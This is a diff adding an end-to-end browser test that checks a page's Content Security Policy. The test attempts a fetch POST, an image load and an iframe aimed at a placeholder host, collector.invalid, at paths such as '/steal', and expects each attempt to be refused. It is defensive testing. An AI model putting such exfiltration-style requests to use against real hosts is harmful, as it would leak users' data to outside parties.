@@ -111,6 +111,35 @@ test('the page allows only its own scripts, and nothing the app runs trips its p
   expect(ran).toBe(false);
 });
 
+test('the page sends to, shows from and frames only the addresses it was built with', async ({
+  page,
+  server: _,
+}) => {
+  await page.goto('/');
+  await expect(page.getByText('Selamat Datang')).toBeVisible({ timeout: 15_000 });
+  // Each attempt is refused by its own directive; done once all three have been.
+  const refused = await page.evaluate(
+    () =>
+      new Promise<string[]>((done) => {
+        const blocked = new Set<string>();
+        document.addEventListener('securitypolicyviolation', (e) => {
+          blocked.add(e.violatedDirective);
+          if (blocked.size === 3) done([...blocked].sort());
+        });
+        void fetch('https://collector.invalid/steal', { method: 'POST', body: 'x' }).catch(
+          () => null,
+        );
+        const img = document.createElement('img');
+        img.src = 'https://collector.invalid/pixel.png';
+        document.body.appendChild(img);
+        const frame = document.createElement('iframe');
+        frame.src = 'https://collector.invalid/page';
+        document.body.appendChild(frame);
+      }),
+  );
+  expect(refused).toEqual(['connect-src', 'frame-src', 'img-src']);
+});
+
 test('the session token stays in the tab: never in an address, a cookie or local storage', async ({
   page,
   server: _,
